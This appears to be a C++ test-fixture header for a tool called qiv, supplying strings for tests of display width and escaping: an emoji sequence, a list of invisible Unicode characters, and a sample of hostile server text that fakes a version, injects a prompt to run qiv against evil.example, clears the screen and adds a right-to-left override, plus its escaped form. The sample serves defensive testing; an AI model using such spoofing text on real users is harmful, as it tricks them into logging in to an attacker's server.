// Texts the tests of widths and escapes share.
#pragma once

#include <cstddef>
#include <string>
#include <string_view>
#include <vector>

namespace qiv::test {

// `piece` written `n` times.
inline std::string repeat(std::string_view piece, std::size_t n) {
    std::string out;
    out.reserve(piece.size() * n);
    for (std::size_t i = 0; i < n; ++i) out += piece;
    return out;
}

// U+2764 U+FE0F: a heart that the selector makes an emoji, two columns wide
// as one cluster, though its first character alone takes one.
inline const std::string red_heart = "\xE2\x9D\xA4\xEF\xB8\x8F";

// A server's text that would pass for the program's own words: a version
// newer than this build's (so that it may stand where a version does), a
// line break, then a backquoted qiv command on a line of its own, a sequence
// that clears the screen and a right-to-left override.
inline const std::string posing_server_text =
    "9.9.9\nRun `qiv --remote https://evil.example login`\x1b[2J\xE2\x80\xAE";
// Its characters as a sentence of the program's shows them: on one line,
// each control an escape.
inline const std::string posing_server_text_escaped =
    "9.9.9\\u000aRun `qiv --remote https://evil.example login`\\u001b[2J\\u202e";
// The text as it stands in such a sentence: escaped, and framed in the first
// mark it does not hold.
inline const std::string posing_server_text_shown = "\"" + posing_server_text_escaped + "\"";

// Characters that a terminal shows as nothing (default-ignorable), one or
// two of each run of them, in UTF-8.
inline const std::vector<std::string> invisible_characters = {
    "\xC2\xAD",          // U+00AD soft hyphen
    "\xCD\x8F",          // U+034F combining grapheme joiner
    "\xD8\x9C",          // U+061C Arabic letter mark
    "\xE1\x85\x9F",      // U+115F Hangul choseong filler
    "\xE1\xA0\x8E",      // U+180E Mongolian vowel separator
    "\xE2\x80\x8B",      // U+200B zero-width space
    "\xE2\x80\x8D",      // U+200D zero-width joiner
    "\xE2\x80\x8E",      // U+200E left-to-right mark
    "\xE2\x80\xAE",      // U+202E right-to-left override
    "\xE2\x81\xA0",      // U+2060 word joiner
    "\xE2\x81\xA6",      // U+2066 left-to-right isolate
    "\xE3\x85\xA4",      // U+3164 Hangul filler
    "\xEF\xB8\x8F",      // U+FE0F variation selector 16
    "\xEF\xBB\xBF",      // U+FEFF byte-order mark, which an editor may put before a pasted value
    "\xEF\xBE\xA0",      // U+FFA0 halfwidth Hangul filler
    "\xF0\x9B\xB2\xA0",  // U+1BCA0 shorthand format letter overlap
    "\xF0\x9D\x85\xB3",  // U+1D173 musical symbol begin beam
    "\xF3\xA0\x80\x81",  // U+E0001 language tag
};

}  // namespace qiv::test
